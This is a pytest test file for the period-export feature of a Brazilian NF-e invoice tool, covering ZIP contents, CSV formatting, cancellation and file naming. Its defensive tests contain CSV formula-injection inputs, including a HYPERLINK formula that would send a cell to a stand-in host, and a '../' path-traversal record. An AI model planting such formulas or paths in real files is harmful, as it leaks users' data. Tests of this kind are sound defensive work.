"""Export for a period: the ZIP's entries and names, notas.csv as a spreadsheet reads it, a stopped export."""

import csv
import datetime
import io
import os
import tkinter.filedialog
import zipfile

import pytest
from conftest import principal

from app_fixtures import record, write_json
from corvidel import eventos as eventos_mod
from corvidel import export, formats, store, xml_folder

MAIO = (datetime.date(2024, 5, 1), datetime.date(2024, 5, 31))


def full_nfe(key: str) -> bytes:
    return (
        '<?xml version="1.0" encoding="UTF-8"?><nfeProc xmlns="http://www.portalfiscal.inf.br/nfe" versao="4.00">'
        f'<NFe><infNFe Id="NFe{key}" versao="4.00"><ide><nNF>1</nNF></ide></infNFe></NFe>'
        f"<protNFe><infProt><chNFe>{key}</chNFe><cStat>100</cStat></infProt></protNFe></nfeProc>"
    ).encode()


def summary(key: str) -> bytes:
    return f'<resNFe xmlns="http://www.portalfiscal.inf.br/nfe"><chNFe>{key}</chNFe></resNFe>'.encode()


def event_doc(key: str, tp: str, seq: str, kind="procEventoNFe") -> bytes:
    return f'<{kind} xmlns="http://www.portalfiscal.inf.br/nfe"><chNFe>{key}</chNFe><tpEvento>{tp}</tpEvento>' \
        f"<nSeqEvento>{seq}</nSeqEvento></{kind}>".encode()


@pytest.fixture
def folder(data_dir):
    """A data folder with notes of April, May and June 2024 and what is stored about them."""
    xml = data_dir / "xml"

    def note(nsu, numero, emissao, **extra):
        rec = record(nsu, numero, emissao=emissao, **extra)
        rec["arquivo"] = str(xml / xml_folder.doc_file_name(rec["nsu"], rec["schema"]))
        return rec

    full = note(1, 101, "02/05/2024 08:00", fornecedor="PAPELARIA ÁGUA CLARA", valor="18450.9", cnpj="11222333000181")
    resumo = note(2, 7, "31/05/2024 23:59", fornecedor='Mercado "Central"; Ltda', valor="1234", cnpj="12345678909")
    cancelada = note(3, 55, "15/05/2024 10:00", valor="0.5")
    sem_xml = note(4, 9, "01/05/2024 00:00", situacao="", valor="")
    abril = note(5, 300, "30/04/2024 23:59")
    junho = note(6, 301, "01/06/2024 00:00")
    sem_numero = note(7, "s/n", "10/05/2024 10:00")
    chave_curta = note(8, 8, "10/05/2024 10:00", key="123")
    hist = {r["chave"]: r for r in (full, resumo, cancelada, sem_xml, abril, junho, sem_numero, chave_curta)}
    hist["duplicada"] = dict(full)  # the same key under a second entry: one note
    write_json(data_dir / "historico_notas.json", hist)
    write_json(data_dir / "notas_lancadas.json", {full["chave"]: True, resumo["chave"]: False})

    (xml / "nfe_completa.xml").write_bytes(full_nfe(full["chave"]))
    (xml / os.path.basename(full["arquivo"])).write_bytes(summary(full["chave"]))
    (xml / os.path.basename(resumo["arquivo"])).write_bytes(summary(resumo["chave"]))
    (xml / os.path.basename(cancelada["arquivo"])).write_bytes(summary(cancelada["chave"]))
    (xml / os.path.basename(abril["arquivo"])).write_bytes(summary(abril["chave"]))
    cce1, cce2 = xml / "000000000000010_procEventoNFe_v1.00.xsd.xml", xml / "000000000000011_resEvento_v1.01.xsd.xml"
    cce1.write_bytes(event_doc(full["chave"], "110110", "1"))
    cce2.write_bytes(event_doc(full["chave"], "110110", "2", "resEvento"))
    canc = xml / "000000000000012_procEventoNFe_v1.00.xsd.xml"
    canc.write_bytes(event_doc(cancelada["chave"], "110111", "1"))
    own = xml / eventos_mod.evento_file_name(resumo["chave"], "210200")
    own.write_bytes(event_doc(resumo["chave"], "210200", "1"))
    eventos = {
        full["chave"]: {
            "eventos": [
                {"tipo": "cce", "tpEvento": "110110", "nSeqEvento": "1", "arquivo": str(cce1)},
                {"tipo": "cce", "tpEvento": "110110", "nSeqEvento": "2", "arquivo": str(cce2)},
                {"tipo": "cce", "tpEvento": "110110", "nSeqEvento": "3", "arquivo": str(xml / "sumiu.xml")},
            ],
            "manifestacao": {"tpEvento": "210210", "cStat": "135"},
        },
        cancelada["chave"]: {"eventos": [{"tipo": "cancelamento", "tpEvento": "110111", "nSeqEvento": "1",
                                          "arquivo": str(canc)}]},
        resumo["chave"]: {"manifestacao": {"tpEvento": "210200", "cStat": "135"}},
        abril["chave"]: {"manifestacao": {"tpEvento": "210220", "cStat": "135"}},
    }
    write_json(data_dir / "eventos_nfe.json", eventos)

    class F:
        pass

    f = F()
    f.dir, f.full, f.resumo, f.cancelada, f.sem_xml = data_dir, full, resumo, cancelada, sem_xml
    return f


def read_zip(path):
    with zipfile.ZipFile(path) as zf:
        return {name: zf.read(name) for name in zf.namelist()}


def test_export_entries_and_spreadsheet(folder, tmp_path):
    dest = tmp_path / "saida" / "CORVIDEL_12345678000195_2024-05-01_2024-05-31.zip"
    dest.parent.mkdir()
    seen = []
    done = export.export_periodo(principal(), str(dest), *MAIO, progresso=lambda done, total: seen.append((done, total)))
    assert done == 4 and done.so_resumo == 3  # one note went whole; the others only by their summary (or nothing)
    assert done.aviso_resumo() == "3 de 4 notas só com resumo (sem XML completo)"
    assert seen == [(0, 4), (1, 4), (2, 4), (3, 4), (4, 4)]
    files = read_zip(dest)
    k_full, k_res, k_canc = folder.full["chave"], folder.resumo["chave"], folder.cancelada["chave"]
    xml = folder.dir / "xml"
    assert sorted(files) == sorted([
        f"{k_full}.xml",
        f"{k_full}-evento-110110-1.xml",
        f"{k_full}-evento-110110-2.xml",
        f"{k_res}-resumo.xml",
        f"{k_res}-evento-210200-1.xml",
        f"{k_canc}-resumo.xml",
        f"{k_canc}-evento-110111-1.xml",
        "notas.csv",
    ])
    assert files[f"{k_full}.xml"] == (xml / "nfe_completa.xml").read_bytes()  # the stored bytes, untouched
    assert files[f"{k_full}-evento-110110-2.xml"] == event_doc(k_full, "110110", "2", "resEvento")
    assert files[f"{k_res}-evento-210200-1.xml"] == event_doc(k_res, "210200", "1")

    raw = files["notas.csv"]
    assert raw.startswith(b"\xef\xbb\xbf")
    lines = list(csv.reader(io.StringIO(raw.decode("utf-8-sig"), newline=""), delimiter=";"))
    assert lines[0] == [
        "Emissão", "Número", "Série", "Fornecedor", "CNPJ/CPF", "Valor", "Chave de acesso", "Situação", "Lançada",
        "Manifestação", "IBS", "CBS", "XML completo",
    ]
    grouped = [" ".join(k[i:i + 4] for i in range(0, 44, 4)) for k in (folder.sem_xml["chave"], k_full, k_canc, k_res)]
    assert lines[1:] == [
        ["01/05/2024", "9", "1", "COMERCIO LTDA", "11.222.333/0001-81", "0,00", grouped[0], "Autorizada", "Não", "",
         "", "", "Não"],
        ["02/05/2024", "101", "1", "PAPELARIA ÁGUA CLARA", "11.222.333/0001-81", "18450,90", grouped[1], "Autorizada",
         "Sim", "Ciência da Operação", "", "", "Sim"],
        ["15/05/2024", "55", "1", "COMERCIO LTDA", "11.222.333/0001-81", "0,50", grouped[2], "Cancelada", "Não", "",
         "", "", "Não"],
        ["31/05/2024", "7", "1", 'Mercado "Central"; Ltda', "123.456.789-09", "1234,00", grouped[3], "Autorizada",
         "Não", "Confirmação da Operação", "", "", "Não"],
    ]
    assert os.listdir(dest.parent) == [dest.name]  # no temporary file left beside it


@pytest.mark.parametrize("stop_at", [0, 2])
def test_stopped_or_failed_export_leaves_nothing(folder, tmp_path, monkeypatch, stop_at):
    dest = tmp_path / "notas.zip"
    with pytest.raises(export.ExportCancelled):
        export.export_periodo(principal(), str(dest), *MAIO, progresso=lambda done, total: done != stop_at)
    assert os.listdir(tmp_path) == ["Nimbrela"]

    dest.write_bytes(b"export anterior")  # a failure half-way keeps what was there before

    def broken(path, arcname=None, *a, **kw):
        raise OSError(28, "No space left on device")

    monkeypatch.setattr(zipfile.ZipFile, "writestr", broken)  # documents are read bounded, then written
    with pytest.raises(store.StoreError, match="Não foi possível gravar o arquivo .*o disco está cheio"):
        export.export_periodo(principal(), str(dest), *MAIO)
    assert sorted(os.listdir(tmp_path)) == ["Nimbrela", "notas.zip"] and dest.read_bytes() == b"export anterior"


def test_empty_period_and_unreadable_history(folder, tmp_path):
    dest = tmp_path / "vazio.zip"
    assert export.export_periodo(principal(), str(dest), datetime.date(2020, 1, 1), datetime.date(2020, 1, 31)) == 0
    assert list(read_zip(dest)) == ["notas.csv"]
    (folder.dir / "historico_notas.json").write_text("{ danificado", encoding="utf-8")
    with pytest.raises(store.StoreError, match="danificado"):
        export.export_periodo(principal(), str(tmp_path / "outro.zip"), *MAIO)
    assert not (tmp_path / "outro.zip").exists()


@pytest.mark.parametrize(
    "value, expected",
    [("18450.90", "18450,90"), ("0.005", "0,01"), ("1234", "1234,00"), ("", "0,00"), ("abc", "abc"), ("1e3", "1000,00")],
)
def test_decimal_comma(value, expected):
    assert formats.valor_decimal_br(value) == expected



def _run_export_worker(env, app):
    """Runs the pending export worker inline, then the calls it posted."""
    todo = [p for p in env.threads.pending if p[0].__name__ == "export_worker"]
    env.threads.pending = [p for p in env.threads.pending if p not in todo]
    assert len(todo) == 1
    target, args = todo[0]
    target(*args)
    app.root.update()


def test_export_dialog_from_the_more_menu(folder, make_app, env, tmp_path, monkeypatch):
    asked = []
    answer = [str(tmp_path / "maio.zip")]
    monkeypatch.setattr(tkinter.filedialog, "asksaveasfilename", lambda **kw: asked.append(kw) or answer[0])
    app = make_app(config={"cnpj": "12.345.678/0001-95", "cert": env.cert})
    menu = app.more_menu
    labels = [menu.entrycget(i, "label") if menu.type(i) != "separator" else "---" for i in range(menu.index("end") + 1)]
    assert labels[-4:] == ["---", "Exportar período...", "---", "Banco de dados do escritório..."]
    menu.invoke(labels.index("Exportar período..."))
    dialog = app.export_dialog
    assert (dialog.inicio.get(), dialog.fim.get()) == ("01/11/2026", "30/11/2026")  # the clock says 15/12/2026

    for inicio, fim, message in [
        ("1/5/24", "31/05/2024", "Informe as duas datas no formato dd/mm/aaaa, por exemplo 01/05/2024."),
        ("31/02/2024", "31/05/2024", "Informe as duas datas no formato dd/mm/aaaa, por exemplo 01/05/2024."),
        ("01/06/2024", "31/05/2024", "A data inicial é posterior à data final."),
    ]:
        dialog.inicio.set(inicio)
        dialog.fim.set(fim)
        dialog.ok_button.invoke()
        assert dialog.message.get() == message and asked == []

    dialog.inicio.set(" 1/5/2024")
    dialog.fim.set("31/05/2024")
    answer[0] = ""  # the save dialog closed without a name: nothing starts
    dialog.ok_button.invoke()
    assert asked[-1]["initialfile"] == "CORVIDEL_12345678000195_2024-05.zip"
    assert asked[-1]["defaultextension"] == ".zip" and not app.export_running
    assert all(p[0].__name__ != "export_worker" for p in env.threads.pending)

    answer[0] = str(tmp_path / "maio.zip")
    dialog.ok_button.invoke()
    assert app.export_running and dialog.ok_button.instate(["disabled"])
    assert dialog.cancel_button.cget("text") == "Cancelar"
    _run_export_worker(env, app)
    assert not app.export_running and app.export_dialog is None
    resumo = "3 de 4 notas só com resumo (sem XML completo)"
    assert app.status.get() == f"Exportação concluída: 4 NF-e em maio.zip; {resumo}"
    kind, title, text = env.boxes.last()
    assert (kind, title) == ("showinfo", "Exportar período")
    assert text.startswith(f"4 NF-e exportada(s) para:\n{tmp_path / 'maio.zip'}\n\n{resumo}.")
    assert "notas.csv" in read_zip(tmp_path / "maio.zip")


def test_export_dialog_cancel_and_failure(folder, make_app, env, tmp_path, monkeypatch):
    monkeypatch.setattr(tkinter.filedialog, "asksaveasfilename", lambda **kw: str(tmp_path / "maio.zip"))
    app = make_app(config={"cnpj": "12345678000195", "cert": env.cert})
    app.open_export_dialog()
    dialog = app.export_dialog
    assert dialog.empresa_label.cget("text") == "Empresa: 12.345.678/0001-95"  # whose notes go out
    dialog.inicio.set("01/05/2024")
    dialog.fim.set("31/05/2024")
    dialog.ok_button.invoke()
    dialog.cancel_button.invoke()  # while the export runs: a request to stop, the dialog stays
    assert app.export_dialog is dialog and dialog.message.get() == "Cancelando..."
    _run_export_worker(env, app)
    assert app.status.get() == "Exportação cancelada"
    assert dialog.message.get() == "Exportação cancelada. Nenhum arquivo foi gravado."
    assert not dialog.ok_button.instate(["disabled"]) and dialog.cancel_button.cget("text") == "Fechar"
    assert sorted(os.listdir(tmp_path)) == ["Nimbrela", "empresa.pfx"]

    (folder.dir / "historico_notas.json").write_text("[]", encoding="utf-8")
    dialog.ok_button.invoke()
    _run_export_worker(env, app)
    kind, title, message = env.boxes.last()
    assert (kind, title) == ("showerror", "Exportar período") and "danificado" in message
    assert app.status.get() == "Falha na exportação"
    dialog.cancel_button.invoke()
    assert app.export_dialog is None and not dialog.top.winfo_exists()


# ---------------------------------------------------------------------------- hostile data in the export

CELLS = [
    # (field of the record, stored value, what the spreadsheet cell must read)
    ("fornecedor", '=HYPERLINK("http://x.invalid/?"&A2;"clique")', '\'=HYPERLINK("http://x.invalid/?"&A2;"clique")'),
    ("serie", "+1+1", "'+1+1"),
    ("situacao", "@SOMA(1;1)", "'@SOMA(1;1)"),
    ("numero", "-7", "'-7"),
    ("fornecedor", "\tTAB LTDA", "'\tTAB LTDA"),
    ("fornecedor", "\rCR LTDA", "'\rCR LTDA"),
    ("fornecedor", "ÁGUA = VIDA LTDA", "ÁGUA = VIDA LTDA"),  # only the first character matters
    ("valor", "-12.5", "-12,50"),  # a number stays a number, sign and all
    ("valor", "=1+1", "'=1+1"),
]


@pytest.mark.parametrize("field, value, cell", CELLS, ids=[f"{c[0]}:{c[1][:8]!r}" for c in CELLS])
def test_csv_text_cells_are_never_formulas(data_dir, tmp_path, field, value, cell):
    rec = record(1, 5, emissao="02/05/2024 08:00")
    rec[field] = value
    write_json(data_dir / "historico_notas.json", {rec["chave"]: rec})
    dest = tmp_path / "maio.zip"
    assert export.export_periodo(principal(), str(dest), *MAIO) == 1
    lines = list(csv.reader(io.StringIO(read_zip(dest)["notas.csv"].decode("utf-8-sig"), newline=""), delimiter=";"))
    column = {"fornecedor": 3, "serie": 2, "situacao": 7, "numero": 1, "valor": 5}[field]
    assert lines[1][column] == cell


def test_files_outside_the_xml_folder_and_odd_event_numbers_stay_out(data_dir, tmp_path):
    secret = tmp_path / "segredo.xml"
    secret.write_text("<segredo>senha</segredo>")
    xml = data_dir / "xml"
    rec = record(1, 5, emissao="02/05/2024 08:00")
    rec["arquivo"] = str(secret)  # a record edited to point elsewhere
    key = rec["chave"]
    good = xml / "000000000000002_procEventoNFe_v1.00.xsd.xml"
    good.write_bytes(event_doc(key, "110110", "1"))
    write_json(data_dir / "historico_notas.json", {key: rec})
    odd = [("110110", "²"), ("110110", "1" * 5000), ("110110", "１"), ("1101100", "1"), ("11011²", "1")]
    write_json(data_dir / "eventos_nfe.json", {key: {"eventos": [
        {"tipo": "cce", "tpEvento": "110110", "nSeqEvento": "1", "arquivo": str(good)},
        {"tipo": "cce", "tpEvento": "110110", "nSeqEvento": "2", "arquivo": str(secret)},
        {"tipo": "cce", "tpEvento": "110110", "nSeqEvento": "3", "arquivo": "../segredo.xml"},
        *({"tipo": "cce", "tpEvento": tp, "nSeqEvento": seq, "arquivo": str(good)} for tp, seq in odd),
    ]}})
    dest, avisos = tmp_path / "maio.zip", []
    assert export.export_periodo(principal(), str(dest), *MAIO, avisos=avisos) == 1
    files = read_zip(dest)
    assert sorted(files) == [f"{key}-evento-110110-1.xml", "notas.csv"]  # no summary: its path led elsewhere
    assert b"senha" not in b"".join(files.values())
    assert len(avisos) == len(odd) and all("deixado fora da exportação" in a for a in avisos)


def test_an_export_killed_midway_leaves_nothing_for_long(folder, tmp_path):
    tmp_path = tmp_path / "exportacoes"
    tmp_path.mkdir()
    old = tmp_path / "abril.zip.parcial.4242-0a1b2c3d.tmp"  # what a killed export left
    old.write_bytes(b"PK metade")
    os.utime(old, (0, 0))
    fresh = tmp_path / "junho.zip.parcial.4243-0a1b2c3d.tmp"  # another export writing right now
    fresh.write_bytes(b"PK")
    others = [tmp_path / "planilha.1234-abcdef12.tmp", tmp_path / "notas.zip"]  # not the export's own
    for p in others:
        p.write_bytes(b"x")
        os.utime(p, (0, 0))
    export.export_periodo(principal(), str(tmp_path / "maio.zip"), *MAIO)
    assert sorted(p.name for p in tmp_path.iterdir()) == sorted(
        ["maio.zip", fresh.name] + [p.name for p in others])


# ---------------------------------------------------------------------------- the ZIP's name

@pytest.mark.parametrize("nome, inicio, fim, name", [
    ("PAPELARIA ÁGUA CLARA LTDA.", "2024-05-01", "2024-05-31", "CORVIDEL_PAPELARIA_AGUA_CLARA_LTDA_{c}_2024-05.zip"),
    ("Leap year", "2024-02-01", "2024-02-29", "CORVIDEL_Leap_year_{c}_2024-02.zip"),
    ('A/B\\C: "D" <E>|F? G* \t\x01 ', "2024-05-01", "2024-05-30",  # Windows' forbidden characters
     "CORVIDEL_A_B_C_D_E_F_G_{c}_2024-05-01_2024-05-30.zip"),
    ("CON", "2024-01-01", "2024-02-29", "CORVIDEL_CON_{c}_2024-01-01_2024-02-29.zip"),  # never the whole name
    ("", "2024-12-01", "2024-12-31", "CORVIDEL_{c}_2024-12.zip"),
    ("…", "2024-12-01", "2024-12-31", "CORVIDEL_{c}_2024-12.zip"),  # nothing left of it
    ("X" * 90, "2024-12-01", "2024-12-31", "CORVIDEL_" + "X" * 60 + "_{c}_2024-12.zip"),
])
def test_the_zip_is_named_for_the_client_and_the_period(nome, inicio, fim, name):
    cnpj = "12345678000195"
    got = export.export_file_name(cnpj, datetime.date.fromisoformat(inicio), datetime.date.fromisoformat(fim), nome)
    assert got == name.format(c=cnpj)
    assert not set('<>:"/\\|?*') & set(got) and got.isascii() and got.isprintable()


@pytest.mark.parametrize("where, empresa, said", [
    ("falta/maio.zip", True, 'a pasta "{d}/falta" não existe'),
    ("arquivo.txt/maio.zip", True, 'a pasta "{d}/arquivo.txt" não existe'),
    ("arquivo.txt/sub", False, "uma parte do caminho é um arquivo, não uma pasta"),
])
def test_an_export_destination_that_cannot_be_used_is_told_in_portuguese(folder, tmp_path, capsys, where, empresa,
                                                                         said):
    from corvidel import comandos

    cfg = store.load_config() or {}
    cfg.update(cnpj="12345678000195", cert=str(tmp_path / "x.pfx"), uf="MS")
    store.save_config(cfg)
    (tmp_path / "arquivo.txt").write_text("x")
    args = ["--exportar", "--mes", "2024-05", str(tmp_path / where)] + (["--empresa", "12345678000195"] if empresa else [])
    assert comandos.run(args) == 1
    err = capsys.readouterr().err
    assert said.format(d=tmp_path) in err and "Errno" not in err and "No such file" not in err
    assert sorted(os.listdir(tmp_path)) == ["Nimbrela", "arquivo.txt"]


def test_an_unreadable_company_folder_is_told_in_portuguese(folder, tmp_path, monkeypatch):
    def gone(*_a, **_k):
        raise FileNotFoundError(2, "No such file or directory", str(folder.dir / "xml"))

    monkeypatch.setattr(export, "find_full_xmls", gone)
    with pytest.raises(store.StoreError) as failed:
        export.export_periodo(principal(), str(tmp_path / "maio.zip"), *MAIO)
    assert str(failed.value) == (f'Não foi possível ler os dados da empresa ("{folder.dir / "xml"}"): a pasta do '
                                 "caminho não existe.")
